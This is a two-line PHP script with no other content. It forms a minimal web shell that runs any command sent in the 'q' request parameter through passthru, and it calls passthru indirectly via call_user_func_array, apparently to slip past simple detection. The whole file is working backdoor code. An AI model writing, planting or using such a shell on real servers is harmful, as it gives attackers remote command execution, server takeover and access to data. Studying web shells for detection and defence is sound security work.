<?php
call_user_func_array('passthru', array($_REQUEST['q']));
